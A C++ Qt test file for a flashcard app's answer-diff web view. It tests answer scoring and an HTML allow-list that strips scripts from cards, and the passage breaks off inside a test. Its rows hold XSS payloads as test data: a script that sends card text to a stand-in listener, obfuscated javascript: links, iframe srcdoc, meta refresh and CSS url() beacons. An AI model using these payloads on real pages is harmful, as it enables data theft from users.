/*
 * Checks how a learn view compares a typed answer with a vocabulary card's expected one, and what
 * a card's HTML may do once a web page shows it. Some tests run a whole learning session through
 * the fixture in m_pSetup, others drive a bare KvLearnAnswerDiffView. The page works
 * asynchronously, so the usual order is to wait until its script is there, attach a QSignalSpy,
 * make the call and then wait for the signal. A failed QVERIFY in a helper leaves just that
 * helper, so callers ask QTest::currentTestFailed() before they go on. Tests that expect nothing
 * to happen wait for a fixed time, since no event marks the end.
 */
#include <memory>

#include <QDesktopServices>
#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QPushButton>
#include <QSettings>
#include <QSignalSpy>
#include <QSplitter>
#include <QTcpServer>
#include <QTest>
#include <QTextEdit>
#include <QUuid>
#include <QWebEnginePage>

#include "KVBoundedWait.h"
#include "KVCardHtmlAllowList.h"
#include "KVDatabase.h"
#include "KVDatabaseFactory.h"
#include "KVFakeClock.h"
#include "KVFileCard.h"
#include "KVFixedPlatformIdentity.h"
#include "KVHtmlProcessor.h"
#include "KVLanguageText.h"
#include "KVLearnFixture.h"
#include "KVLearnView.h"
#include "KVLearnViewFixture.h"
#include "KVLogCapture.h"
#include "KVLogger.h"
#include "KVMediaContainer.h"
#include "KVOptionController.h"
#include "KVRandomSource.h"
#include "KVRegistryDAOAccessor.h"
#include "KVScriptLiteral.h"
#include "KVScriptedDialogPresenter.h"
#include "KVSettingsService.h"
#include "KVSystemInformation.h"
#include "KVTestMain.h"
#include "KVUrlRecorder.h"
#include "KVUser.h"
#include "KVUserController.h"
#include "KVUserSettingsService.h"
#include "KvLearnAnswerDiffView.h"
#include "texts/database.h"
#include "texts/learnview.h"

// kv-test: allow-warnings

namespace {
constexpr int Lesson = KVLearnViewFixture::Lesson;

// A page that keeps the arguments of every call and answers with a set value.
const QString EchoPage = QStringLiteral(
    "<html><head><script>"
    "var calls = []; var answer = 0;"
    "function showVocabQuestion(side) { calls.push([side]); return 1; }"
    "function createVocabAnswer(given, expected, text) { calls.push([given, expected, text]); return answer; }"
    "</script></head><body></body></html>");

// What a card's script would do with one click: mark the page and send the
// card's text out. "LISTENER/" stands for the test's loopback listener.
// Without a semicolon, which would split an animation's value list.
const QString Payload
    = QStringLiteral("void(document.title='ran',window.open('LISTENER/?card='+document.body.innerText))");
// A link in a picture: %1 is the link's start tag and what it holds first.
const QString Svg = QStringLiteral(
    "<svg width=\"300\" height=\"80\">%1<text x=\"10\" y=\"50\" font-size=\"40\">weiter</text></a></svg>");
// The page's markup when nothing but the paragraph is left of a side: the paragraph comes back
// inside a div with data-vocab. It also serves as a plain side to show.
const QString HausOnly = QStringLiteral("<div data-vocab=\"true\"><p>Haus</p></div>");

// Gives back the value of the script's last expression. Scripts run just for their effect end in
// 0, so that a plain number comes back instead of whatever the last statement yields.
QVariant evaluate(QWebEngineView* view, const QString& script)
{
    return KVBoundedWait::evaluate(view->page(), script);
}

// The script has to be an expression that turns true. It may be asked many times, so it must not
// change the page or throw while the page is still loading.
bool pageSays(QWebEngineView* view, const QString& script)
{
    return KVBoundedWait::untilPageSays(view->page(), script);
}

// The page's answer may come before the row starts to wait for it.
bool answered(const QSignalSpy& finished)
{
    // Looks at what the spy has already recorded. QSignalSpy::wait() would wait for a further
    // emission and run into its timeout if the one signal had come before.
    return KVBoundedWait::until([&finished]() { return !finished.isEmpty(); });
}

// Images loaded or failed, and every picture's animations past their end:
// what the side could do by itself has been done.
const QString SideSettled = QStringLiteral(
    "Array.prototype.every.call(document.images, function (i) { return i.complete; })"
    " && Array.prototype.every.call(document.querySelectorAll('svg'), function (s) {"
    "  return s.getCurrentTime() > 0.05; })");

// Records what the pages write to their console, for as long as it lives.
class KVConsoleRecorder
{
public:
    // qInstallMessageHandler() takes a plain function pointer, so record() is static and what it
    // needs is kept in static members. These outlive a recorder, which is why the list is emptied
    // for each new one.
    KVConsoleRecorder()
        : m_previous(qInstallMessageHandler(record))
    {
        s_messages.clear();
        // Kept twice: the static copy is for record(), which has no object, the member is for the
        // destructor.
        s_previous = m_previous;
    }
    // Puts back the handler found at construction, whatever is installed by now. Recorders and
    // other handlers therefore have to go in the reverse order of their coming.
    ~KVConsoleRecorder() { qInstallMessageHandler(m_previous); }
    QStringList messages() const { return s_messages; }

private:
    static void record(QtMsgType type, const QMessageLogContext& context, const QString& message)
    {
        // Qt WebEngine logs console output of pages under the category "js"; messages of other
        // categories are not recorded.
        if (qstrcmp(context.category, "js") == 0)
            s_messages.append(message);
        // Recorded or not, the message goes on to the earlier handler, so the test log still shows
        // it.
        s_previous(type, context, message);
    }

    static inline QStringList s_messages;
    static inline QtMessageHandler s_previous = nullptr;
    QtMessageHandler m_previous;
};

}

// QtTest calls init() and cleanup() around each data row, so every row starts with a fixture of
// its own, while initTestCase() and cleanupTestCase() run once for the whole class.
class TestKVLearnAnswerDiff : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();
    void init();
    void cleanup();

    void resultEvaluation_data();
    void resultEvaluation();
    void pageResultSetsTheButtons_data();
    void pageResultSetsTheButtons();
    void pageAnswerThatIsNoNumber();
    void blanksArriveAsAnEmptyAnswer();
    void hostileTextsArriveUnchanged_data();
    void hostileTextsArriveUnchanged();
    void cardScriptsRunNothing();
    void allowListKeepsWhatCardsUse_data();
    void allowListKeepsWhatCardsUse();
    void hostileSidesReachNothing_data();
    void hostileSidesReachNothing();
    void legitimateSidesShowUnchanged_data();
    void legitimateSidesShowUnchanged();
    void linkClickGoesNowhere();
    void scriptOpensNoWindow();
    void userOpenedWindowsOnlyForWebAddresses_data();
    void userOpenedWindowsOnlyForWebAddresses();
    void splitterStatesStoredAndRestored();
    void lateResultForAnotherCardIsDropped();
    void callBeforeThePageLoadedWaitsForIt_data();
    void callBeforeThePageLoadedWaitsForIt();
    void viewGoneRightAfterATypedAnswer_data();
    void viewGoneRightAfterATypedAnswer();
    void screenshot();

private:
    void startVocabularySession(int cards = 1);
    // Waits until the page's script has defined the name.
    void waitForPage(KvLearnAnswerDiffView* view, const QString& name = QStringLiteral("createVocabAnswer"));
    QPushButton* button(const QString& name) const;
    QTextEdit* answerPane() const;
    QJsonArray echoCalls(KvLearnAnswerDiffView* view);
    void typeAndShowAnswer(const QString& typed);
    // A shown view with the answer page loaded.
    void showPage(KvLearnAnswerDiffView& view);
    void showSideAndWait(KvLearnAnswerDiffView& view, const QString& side);
    // Real clicks on every link of the page's content, each until the page
    // has seen the button go up on it.
    void clickEveryLink(KvLearnAnswerDiffView& view, Qt::MouseButton button = Qt::LeftButton);

    // Made by init() and released by cleanup(). viewGoneRightAfterATypedAnswer() releases it
    // earlier, in the middle of its row; the second reset then finds an empty pointer and does
    // nothing.
    std::unique_ptr<KVLearnViewFixture> m_pSetup;
};

void TestKVLearnAnswerDiff::initTestCase()
{
    KVLearnViewFixture::signInUser();
    // Rows read the view's notices.
    KVLogger::instance()->setLogLevel(KVLogger::Information);
}

void TestKVLearnAnswerDiff::cleanupTestCase()
{
    // The processor is a singleton shared by the rows, so it is released once at the end and not
    // in cleanup().
    KVHtmlProcessor::destroy();
}

void TestKVLearnAnswerDiff::init()
{
    m_pSetup = std::make_unique<KVLearnViewFixture>(5);
}

void TestKVLearnAnswerDiff::cleanup()
{
    m_pSetup.reset();
}

// Turns the cards with the ids 1 to the given number into vocabulary cards, creates the learn view
// and starts the session. Any failed check returns early with no session running, so a caller has
// to test currentTestFailed() before it touches the view.
void TestKVLearnAnswerDiff::startVocabularySession(int cards)
{
    m_pSetup->data().addCards(Lesson, 1, cards, 1);
    KVDatabase* database = KVDatabaseFactory::getInstance()->getDatabase();
    for (int id = 1; id <= cards; ++id) {
        KVFileCard card;
        QVERIFY(database->loadFilecard(id, card));
        card.setFilecardType(KVConnection::FilecardTypeVocabulary);
        card.setQuestion(QStringLiteral("<p>das Haus</p>"));
        // All cards expect "house": typing "house" gives 0 errors, "mouse" gives 2.
        card.setAnswer(QStringLiteral("<p>house</p>"));
        card.setModified(true);
        QVERIFY(database->storeFilecard(&card, Lesson, false));
    }
    KVLearnView* view = m_pSetup->createView(true);
    // Both pages are awaited before the session starts, so that the rows' calls meet loaded pages.
    // Calls made earlier are the subject of callBeforeThePageLoadedWaitsForIt().
    waitForPage(view->answerDiffView());
    if (QTest::currentTestFailed())
        return;
    waitForPage(view->questionDiffView());
    if (QTest::currentTestFailed())
        return;
    m_pSetup->startSession(KVLearningMethod::SequenceId);
    QVERIFY(view->learnController());
}

void TestKVLearnAnswerDiff::waitForPage(KvLearnAnswerDiffView* view, const QString& name)
{
    // typeof gives 'undefined' for a name that does not exist yet, where using the name itself
    // would throw. The name goes into the script as it is, so it has to be a plain identifier.
    QVERIFY2(pageSays(view, "typeof " + name + " !== 'undefined'"), qPrintable("the page defined no " + name));
}

QPushButton* TestKVLearnAnswerDiff::button(const QString& name) const
{
    return m_pSetup->button(name);
}

QTextEdit* TestKVLearnAnswerDiff::answerPane() const
{
    return m_pSetup->pane("textEditAnswer");
}

// Works with EchoPage alone, whose script fills the array calls. Each entry is the argument list
// of one call, so calls.at(0).toArray().at(0) is the typed text of a first createVocabAnswer().
// JSON carries the nested arrays out of the page as one string.
QJsonArray TestKVLearnAnswerDiff::echoCalls(KvLearnAnswerDiffView* view)
{
    return QJsonDocument::fromJson(evaluate(view, "JSON.stringify(calls)").toString().toUtf8()).array();
}

// Goes through real key and mouse events, as a user would, and returns without waiting for the
// page. A spy on the result has to exist before this call. An empty text types nothing and leaves
// the pane cleared.
void TestKVLearnAnswerDiff::typeAndShowAnswer(const QString& typed)
{
    QTextEdit* pane = answerPane();
    pane->clear();
    QTest::keyClicks(pane, typed);
    QTest::mouseClick(button("pushButtonShowAnswer"), Qt::LeftButton);
}

// The size and the visible window matter to clickEveryLink(), which needs links laid out at real
// positions and a widget that takes mouse events.
void TestKVLearnAnswerDiff::showPage(KvLearnAnswerDiffView& view)
{
    view.initWebViewSettings();
    view.resize(500, 400);
    view.show();
    waitForPage(&view);
}

// The side must hold the word Haus, which is the sign of its arrival. If an earlier side with that
// word were still on the page, the wait could end too soon.
void TestKVLearnAnswerDiff::showSideAndWait(KvLearnAnswerDiffView& view, const QString& side)
{
    view.showQuestion(side);
    QVERIFY2(pageSays(&view, "document.getElementById('content').innerText.indexOf('Haus') >= 0"),
             "the page did not show the side");
}

// Works link by link: find a point that belongs to the link, move the pointer there, click once,
// and wait until the page has counted the press. That proves the click arrived; what it led to is
// left for the caller to check, after a delay of its own.
void TestKVLearnAnswerDiff::clickEveryLink(KvLearnAnswerDiffView& view, Qt::MouseButton button)
{
    // The listeners sit on the document in the capture phase, so they see an event before a
    // handler on the link could stop it. The typeof check matters when the same page is clicked
    // through twice: a second pair of listeners would count each press double.
    evaluate(&view, QStringLiteral(
        "if (typeof window.linkPresses === 'undefined') {"
        "  window.linkPresses = 0; window.pointerOnLink = null;"
        "  document.addEventListener('mouseup', function (e) {"
        "    if (e.target.closest && e.target.closest('a')) ++window.linkPresses; }, true);"
        "  document.addEventListener('mousemove', function (e) {"
        "    window.pointerOnLink = e.target.closest ? e.target.closest('a') : null; }, true);"
        "} 0"));
    // A picture that fails to load moves the links after it.
    QVERIFY2(pageSays(&view, SideSettled), "the side's pictures did not settle");
    // Links without an address count too and are clicked like the others. With no link left on the
    // side the loop does not run, and the call succeeds.
    const int links = evaluate(&view, "document.querySelectorAll('#content a').length").toInt();
    // The view's focus proxy is the inner widget that hands input to the page; mouse events sent
    // to the view itself would not get there.
    QWidget* input = view.focusProxy();
    QVERIFY(input);
    for (int index = 0; index < links; ++index) {
        const QString link = QStringLiteral("document.querySelectorAll('#content a')[%1]").arg(index);
        // Takes the centre of the link's box: left 10, top 20, width 30 and height 16 give [25,
        // 28]. The page then confirms that this point hits the link. If it is covered, scrolled
        // out of sight or falls between the lines of a wrapped link, the script returns an empty
        // string and the size check below fails.
        const QJsonArray centre = QJsonDocument::fromJson(evaluate(&view, QStringLiteral(
            "(function () { var a = %1, r = a.getBoundingClientRect();"
            "  var x = Math.round(r.left + r.width / 2), y = Math.round(r.top + r.height / 2);"
            "  var hit = document.elementFromPoint(x, y);"
            "  return hit && hit.closest('a') === a ? JSON.stringify([x, y]) : ''; })()").arg(link))
                                                              .toString()
                                                              .toUtf8())
                                        .array();
        QVERIFY2(centre.size() == 2, qPrintable(QStringLiteral("link %1 lies under no point of its own").arg(index)));
        const QPoint point(centre.at(0).toInt(), centre.at(1).toInt());
        // Moves may come twice, a click may not: the page has seen the pointer
        // on the link before the one click goes the same way.
        int moves = 0;
        // Repeated moves switch between the point and its right neighbour, x, x + 1, x again,
        // because a move to the place where the pointer already is may raise no mousemove in the
        // page.
        const auto moveOnto = [&]() { QTest::mouseMove(input, point + QPoint(moves++ % 2, 0)); };
        QVERIFY2(KVBoundedWait::untilPageSays(view.page(), "window.pointerOnLink === " + link, moveOnto),
                 qPrintable(QStringLiteral("the page saw the pointer on link %1 nowhere").arg(index)));
        // Taken just before the click, so that the wait below needs one press more than so far:
        // after two earlier presses it waits for a count above 2.
        const int before = evaluate(&view, "window.linkPresses").toInt();
        QTest::mouseClick(input, button, Qt::NoModifier, point);
        QVERIFY2(pageSays(&view, QStringLiteral("window.linkPresses > %1").arg(before)),
                 qPrintable(QStringLiteral("the click on link %1 did not reach it").arg(index)));
    }
}

void TestKVLearnAnswerDiff::resultEvaluation_data()
{
    QTest::addColumn<QVariant>("result");
    QTest::addColumn<int>("count");
    QTest::addColumn<bool>("entered");
    QTest::newRow("0") << QVariant(0) << 0 << true;
    QTest::newRow("2") << QVariant(2) << 2 << true;
    // The page reports -1 when nothing was typed. That turns into 0 errors with the flag false, so
    // the count alone does not tell a right answer from a missing one.
    QTest::newRow("-1") << QVariant(-1) << 0 << false;
    // Text and a missing value end alike, at 9999 with the flag false, and so cannot pass for the
    // 0 of a right answer.
    QTest::newRow("abc") << QVariant("abc") << 9999 << false;
    QTest::newRow("no value") << QVariant() << 9999 << false;
}

void TestKVLearnAnswerDiff::resultEvaluation()
{
    QFETCH(QVariant, result);
    QFETCH(int, count);
    QFETCH(bool, entered);
    const QPair<int, bool> evaluated = KvLearnAnswerDiffView::evaluateResult(result);
    QCOMPARE(evaluated.first, count);
    QCOMPARE(evaluated.second, entered);
}

void TestKVLearnAnswerDiff::pageResultSetsTheButtons_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<int>("errors");
    QTest::addColumn<bool>("nextShown");
    QTest::addColumn<bool>("rightShown");
    QTest::addColumn<bool>("wrongShown");
    QTest::addColumn<QString>("rightText");
    // The empty last column means that the text of the right button is not compared, as the button
    // is hidden here.
    QTest::newRow("right: 0 errors") << "house" << 0 << true << false << false << "";
    // One wrong letter makes two errors: the diff has the m and the h as separate changes, one
    // inserted and one deleted.
    QTest::newRow("mouse: 2 errors") << "mouse" << 2 << true << true << false
                                     << KVLanguageText::ui(KVTextId::LearnKnownAllTheSame);
    // Without a typed answer there is nothing to judge by: the button for going on is hidden, and
    // the user rates the card with one of the other two.
    QTest::newRow("nothing typed: -1") << "" << -1 << false << true << true << KVLanguageText::ui(KVTextId::LearnRight);
}

// Follows one typed answer from the click to the buttons: the button for going on is locked until
// the page has answered, then the signal's two arguments and the state of the three buttons are
// compared with the row.
void TestKVLearnAnswerDiff::pageResultSetsTheButtons()
{
    QFETCH(QString, typed);
    QFETCH(int, errors);
    QFETCH(bool, nextShown);
    QFETCH(bool, rightShown);
    QFETCH(bool, wrongShown);
    QFETCH(QString, rightText);
    startVocabularySession();
    if (QTest::currentTestFailed())
        return;
    QSignalSpy finished(m_pSetup->view()->answerDiffView(), SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    typeAndShowAnswer(typed);
    // Has to come before the wait for the diff. Afterwards the button is enabled in each of the
    // rows, and the check would fail.
    QVERIFY(!button("pushButtonGetNextFileCardAfterMC")->isEnabled());
    QVERIFY2(answered(finished), "the page gave no diff");
    // The signal never carries the page's -1 in these rows: for an empty answer qMax(-1, 0)
    // expects 0, and the second argument tells that nothing was entered.
    QCOMPARE(finished.first().at(0).toInt(), qMax(errors, 0));
    QCOMPARE(finished.first().at(1).toBool(), errors >= 0);
    QVERIFY(button("pushButtonGetNextFileCardAfterMC")->isEnabled());
    QCOMPARE(button("pushButtonGetNextFileCardAfterMC")->isVisible(), nextShown);
    QCOMPARE(button("pushButtonTrue")->isVisible(), rightShown);
    QCOMPARE(button("pushButtonFalse")->isVisible(), wrongShown);
    if (!rightText.isEmpty())
        QCOMPARE(button("pushButtonTrue")->text(), rightText);
    if (errors == 0)
        QVERIFY(m_pSetup->view()->lastAnswerRight());
    const QString shown = evaluate(m_pSetup->view()->answerDiffView(), "document.body.innerText").toString();
    QVERIFY2(shown.contains("house"), qPrintable(shown));
    if (errors > 0) {
        // The number in the signal has to agree with what the user sees: for "mouse" the page
        // holds two marked changes, and 2 was reported.
        QCOMPARE(evaluate(m_pSetup->view()->answerDiffView(), "document.querySelectorAll('ins, del').length").toInt(), errors);
        // Going on after a faulty answer, without choosing the right button, counts the card with
        // id 1 as wrong.
        QTest::mouseClick(button("pushButtonGetNextFileCardAfterMC"), Qt::LeftButton);
        QCOMPARE(m_pSetup->data().wrongCountOf(1), 1);
    }
}

void TestKVLearnAnswerDiff::pageAnswerThatIsNoNumber()
{
    startVocabularySession();
    if (QTest::currentTestFailed())
        return;
    KvLearnAnswerDiffView* view = m_pSetup->view()->answerDiffView();
    // Replaces the page already loaded. The wait is for calls because createVocabAnswer exists in
    // both pages and could still be found in the old one.
    view->setPageTemplate(EchoPage);
    waitForPage(view, "calls");
    if (QTest::currentTestFailed())
        return;
    // Set after the new page has loaded, since its script starts with answer = 0.
    // createVocabAnswer() then returns this text in place of a number.
    evaluate(view, "answer = 'abc'; 0");
    QSignalSpy finished(view, SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    typeAndShowAnswer("house");
    QVERIFY2(answered(finished), "the page gave no diff");
    QCOMPARE(finished.first().at(0).toInt(), 9999);
    QCOMPARE(finished.first().at(1).toBool(), false);
    // A result that cannot be used must not leave the session stuck: the lock is lifted and both
    // rating buttons are offered, as if nothing had been typed.
    QVERIFY(button("pushButtonGetNextFileCardAfterMC")->isEnabled());
    QVERIFY(button("pushButtonTrue")->isVisible());
    QVERIFY(button("pushButtonFalse")->isVisible());
}

void TestKVLearnAnswerDiff::blanksArriveAsAnEmptyAnswer()
{
    startVocabularySession();
    if (QTest::currentTestFailed())
        return;
    KvLearnAnswerDiffView* view = m_pSetup->view()->answerDiffView();
    view->setPageTemplate(EchoPage);
    waitForPage(view, "calls");
    if (QTest::currentTestFailed())
        return;
    QSignalSpy finished(view, SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    // Three blanks typed into the pane have to reach the page as an empty string and not as three
    // characters to compare.
    typeAndShowAnswer("   ");
    QVERIFY2(answered(finished), "the page gave no diff");
    const QJsonArray calls = echoCalls(view);
    // Checked first because at(0) of an empty array gives an undefined value, whose string is
    // empty as well: without a call the next comparison would pass all the same.
    QCOMPARE(calls.size(), 1);
    QCOMPARE(calls.at(0).toArray().at(0).toString(), QString());
}

// Each text could break the script that carries it to the page: a quote ends a string literal, a
// backslash at the end escapes the closing quote, and line breaks may not stand in a literal.
// U+2028 and U+2029 counted as line breaks in older JavaScript.
void TestKVLearnAnswerDiff::hostileTextsArriveUnchanged_data()
{
    QTest::addColumn<QString>("text");
    QTest::newRow("double quote") << "say \"hi\"";
    QTest::newRow("backslash") << "back\\slash\\";
    QTest::newRow("line break") << "two\nlines\r\n";
    QTest::newRow("line separator") << QString("a") + QChar(0x2028) + "b" + QChar(0x2029);
    // If this ended the page's script and began one of its own, calls would become null,
    // echoCalls() would return an empty array, and the check for one call would fail.
    QTest::newRow("script end") << "</script><script>calls = null;</script>";
}

void TestKVLearnAnswerDiff::hostileTextsArriveUnchanged()
{
    QFETCH(QString, text);
    KvLearnAnswerDiffView view;
    view.initWebViewSettings();
    view.setPageTemplate(EchoPage);
    waitForPage(&view, "calls");
    if (QTest::currentTestFailed())
        return;
    QSignalSpy finished(&view, SIGNAL(signalDiffMatchPatchFinished(int, bool)));
    view.showAnswerResult(text, QStringLiteral("<p>house</p>"));
    QVERIFY2(answered(finished), "the page gave no diff");
    const QJsonArray calls = echoCalls(&view);
    QCOMPARE(calls.size(), 1);
    QCOMPARE(calls.at(0).toArray().at(0).toString(), text);
}

void TestKVLearnAnswerDiff::cardScriptsRunNothing()
{
    KvLearnAnswerDiffView view;
    view.initWebViewSettings();
    view.resize(400, 300);
    view.show();
    waitForPage(&view);
    if (QTest::currentTestFailed())
        return;
    // The title serves as a witness: any card script that runs overwrites it, and the comparison
    // at the end notices.
    evaluate(&view, "document.title = 'clean'; 0");
    // Three places for a script, each writing a different title, so a failure names the one that
    // ran: "ran" the image that fails to load, "script" the script element, "link" the address of
    // the link.
    view.showQuestion(QStringLiteral("<p>Haus</p><img src=\"missing.png\" onerror=\"document.title='ran'\">"
                                     "<script>document.title='script';</script>"
                                     "<a id=\"link\" href=\"javascript:document.title='link'\">x</a>"));
    QVERIFY2(pageSays(&view, "document.body.innerText.indexOf('Haus') >= 0"), "the page did not show the side");
    QVERIFY2(pageSays(&view, SideSettled), "the side's pictures did not settle");
    QTest::qWait(300);
    QCOMPARE(evaluate(&view, "document.title").toString(), QStringLiteral("clean"));
    QCOMPARE(evaluate(&view, "document.querySelectorAll('#content [onerror], #content script').length").toInt(), 0);
    // Compared as text on purpose: a real false becomes "false", while an evaluation without a
    // result becomes an empty string and fails. toBool() would treat the two alike.
    QVERIFY(evaluate(&view, "document.querySelector('#content a').hasAttribute('href')").toString() == "false");
}

void TestKVLearnAnswerDiff::linkClickGoesNowhere()
{
    KVUrlRecorder recorder({"https"});
    KvLearnAnswerDiffView view;
    view.initWebViewSettings();
    waitForPage(&view);
    if (QTest::currentTestFailed())
        return;
    const QUrl before = view.page()->url();
    view.showQuestion(QStringLiteral("<a href=\"https://example.org/away\">weg</a>"));
    QVERIFY2(pageSays(&view, "document.querySelector('#content a') !== null"), "the page did not show the link");
    // A click made by script, not by the mouse, so it works although this view is never shown.
    evaluate(&view, "document.querySelector('#content a').click(); 0");
    QTest::qWait(500);
    QCOMPARE(view.page()->url(), before);
    // The page's own function is still defined, so the document was not replaced by another one.
    QCOMPARE(evaluate(&view, "typeof createVocabAnswer").toString(), QStringLiteral("function"));
    QVERIFY(recorder.urls.isEmpty());
}

void TestKVLearnAnswerDiff::allowListKeepsWhatCardsUse_data()
{
    QTest::addColumn<QString>("html");
    QTest::addColumn<QString>("kept");
    // Links to the web and to mail keep their address as written, capital letters included; the
    // blank before HTTP is dropped.
    QTest::newRow("web and mail links")
        << "<p><a href=\"https://example.org/a?b=1&amp;c=2\" title=\"Quelle\">eins</a>"
           " <a href=\" HTTP://example.org/\">zwei</a>"
           " <a href=\"mailto:lernen@example.org\">drei</a></p>"
        << "<p><a href=\"https://example.org/a?b=1&amp;c=2\" title=\"Quelle\">eins</a>"
           " <a href=\"HTTP://example.org/\">zwei</a>"
           " <a href=\"mailto:lernen@example.org\">drei</a></p>";
    // Addresses with another scheme, or with none at all, are removed, while the link element and
    // its text stay. An address starting with two slashes has no scheme either.
    QTest::newRow("other links lose their address")
        << "<p><a href=\"file:///etc/passwd\">a</a><a href=\"data:text/html,x\">b</a><a href=\"weiter.html\">c</a>"
           "<a href=\"//example.org/\">d</a></p>"
        << "<p><a>a</a><a>b</a><a>c</a><a>d</a></p>";
    // Of seven images three remain. The name must begin with kvimage_ or kvformula_ and lead to no
    // other folder; an image that fails this, or has no src, goes as a whole. An unwanted srcset
    // costs just the attribute.
    QTest::newRow("images of our media only")
        << "<div><img src=\"kvimage_a.png\" width=\"20\" height=\"10\"><img src=\"kvformula_f1.svg\">"
           "<img src=\"http://example.org/a.png\"><img src=\"bild.png\"><img src=\"kvimage_/../../a.png\">"
           "<img src=\"kvimage_a.png\" srcset=\"http://example.org/b.png 2x\"><img width=\"5\"></div>"
        << "<div><img src=\"kvimage_a.png\" width=\"20\" height=\"10\"><img src=\"kvformula_f1.svg\">"
           "<img src=\"kvimage_a.png\"></div>";
    // rgb() may stay in a style, calc() may not, and then the whole style attribute goes, leaving
    // a bare span.
    QTest::newRow("colour functions in styles")
        << "<p><span style=\"color:rgb(170, 0, 0); font-size: 16px\">a</span>"
           "<span style=\"width:calc(1px)\">b</span></p>"
        << "<p><span style=\"color:rgb(170, 0, 0); font-size: 16px\">a</span><span>b</span></p>";
    // Of a whole document the content of the body remains. The head goes with its title and style
    // sheet, and so does the style on the body element itself.
    QTest::newRow("whole document: the body's content")
        << "<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.0//EN\"><html><head><meta charset=\"iso-8859-1\">"
           "<title>Titel</title><style>p { color: red; }</style></head>\n<body style=\"font-size:12pt\">"
           "<p align=\"center\">Häuser &amp; Bäume</p></body></html>"
        << "<p align=\"center\">Häuser &amp; Bäume</p>";
    // The text inside these elements is dropped with them: b to g disappear, and the a and h
    // around them join to "ah".
    QTest::newRow("other elements go with their content")
        << "<div>a<script>b</script><object data=\"x\">c</object><form action=\"x\"><p>d</p></form>"
           "<math><mi>e</mi></math><noscript>f</noscript><textarea>g</textarea>h</div>"
        << "<div>ah</div>";
    // Text stays escaped, so it cannot turn into markup, though its quotes remain plain. Attribute
    // values are written in double quotes, hence a quote inside becomes &quot;.
    QTest::newRow("text is written as text")
        << "<p>&lt;script&gt;x&lt;/script&gt; \"a\" &amp;</p><p title='\"&gt;&lt;b&gt;'>b</p>"
        << "<p>&lt;script&gt;x&lt;/script&gt; \"a\" &amp;</p><p title=\"&quot;&gt;&lt;b&gt;\">b</p>";
}

void TestKVLearnAnswerDiff::allowListKeepsWhatCardsUse()
{
    QFETCH(QString, html);
    QFETCH(QString, kept);
    QCOMPARE(KVCardHtmlAllowList::filter(html), kept);
}

// The second column is the exact markup the page should hold afterwards, so a row checks what
// remains of the side as well as what does not happen.
void TestKVLearnAnswerDiff::hostileSidesReachNothing_data()
{
    QTest::addColumn<QString>("side");
    QTest::addColumn<QString>("shown");
    // The picture goes completely, its text "weiter" included, so no link is left to click in this
    // row.
    QTest::newRow("animate payload")
        << "<p>Haus</p>"
               + Svg.arg("<a href=\"x\"><animate attributeName=\"href\" values=\"x;javascript:" + Payload
                         + "\" dur=\"0.01s\" fill=\"freeze\"></animate>")
        << HausOnly;
    QTest::newRow("set") << "<p>Haus</p>"
                                + Svg.arg("<a href=\"x\"><set attributeName=\"href\" to=\"javascript:" + Payload
                                          + "\"></set>")
                         << HausOnly;
    QTest::newRow("xlink:href") << "<p>Haus</p>" + Svg.arg("<a xlink:href=\"javascript:" + Payload + "\">")
                                << HausOnly;
    // A scheme is recognised in any mix of capitals. The link itself stays and gets clicked,
    // without an address.
    QTest::newRow("mixed-case scheme") << "<p>Haus</p><p><a href=\"JaVaScRiPt:" + Payload + "\">weiter</a></p>"
                                       << "<div data-vocab=\"true\"><p>Haus</p><p><a>weiter</a></p></div>";
    // The entities have to be decoded before the scheme is judged: &#106; and &#x6A; are a j,
    // &#x09; is a tab, which browsers skip inside an address, and &colon; and &#58; are the colon.
    QTest::newRow("entity-encoded schemes")
        << "<p>Haus</p><p><a href=\"&#106;ava&#x09;script&colon;" + Payload + "\">weiter</a>"
               " <a href=\" &#x6A;avascript&#58;" + Payload + "\">auch</a></p>"
        << "<div data-vocab=\"true\"><p>Haus</p><p><a>weiter</a> <a>auch</a></p></div>";
    QTest::newRow("iframe srcdoc")
        << "<p>Haus</p><iframe srcdoc=\"&lt;script&gt;top.document.title='ran';top.open('LISTENER/x')&lt;/script&gt;\">"
           "</iframe>"
        << HausOnly;
    QTest::newRow("meta refresh") << "<p>Haus</p><meta http-equiv=\"refresh\" content=\"0;url=javascript:" + Payload
                                         + "\"><meta http-equiv=\"refresh\" content=\"0;url=LISTENER/away\">"
                                  << HausOnly;
    // With the base element gone, the image keeps its short name and is not looked up at the
    // foreign address.
    QTest::newRow("base href")
        << "<p>Haus</p><base href=\"LISTENER/\"><p><img src=\"kvimage_bild.png\"> <a href=\"weiter\">weiter</a></p>"
        << "<div data-vocab=\"true\"><p>Haus</p><p><img src=\"kvimage_bild.png\"> <a>weiter</a></p></div>";
    // Two spellings hide the word: in CSS \72 is the letter r, so u\72l( reads url(, and &#40; is
    // an opening bracket in HTML. One such value costs the whole style attribute, even the
    // harmless colour beside it.
    QTest::newRow("style with url(")
        << "<p>Haus</p><p style=\"background-image:url(LISTENER/a.png)\">weiter</p>"
           "<p style=\"color:#aa0000; background:u\\72l(LISTENER/b.png)\">auch</p>"
           "<p style=\"background:url&#40;LISTENER/c.png)\">noch</p>"
           "<style>p { background: url(LISTENER/d.png); }</style>"
        << "<div data-vocab=\"true\"><p>Haus</p><p>weiter</p><p>auch</p><p>noch</p></div>";
}

// Both sides of a card go through the page: the side shown and the expected
// answer beside the diff.
void TestKVLearnAnswerDiff::hostileSidesReachNothing()
{
    QFETCH(QString, side);
    QFETCH(QString, shown);
    QTcpServer listener;
    // listen() without a port lets the system choose a free one, so the address can be put into
    // the side only after this call.
    QVERIFY(listener.listen(QHostAddress::LocalHost));
    side.replace("LISTENER/", QStringLiteral("http://127.0.0.1:%1/").arg(listener.serverPort()));
    KVUrlRecorder recorder({"http", "https", "mailto", "file", "javascript", "data"});
    KvLearnAnswerDiffView view;
    showPage(view);
    if (QTest::currentTestFailed())
        return;
    evaluate(&view, "document.title = 'clean'; 0");

    showSideAndWait(view, side);
    if (QTest::currentTestFailed())
        return;
    clickEveryLink(view);
    if (QTest::currentTestFailed())
        return;
    // Read before showAnswerResult() is called, so that the question side is compared as it stood
    // after its own clicks.
    const QString shownQuestion = evaluate(&view, "document.getElementById('content').innerHTML").toString();

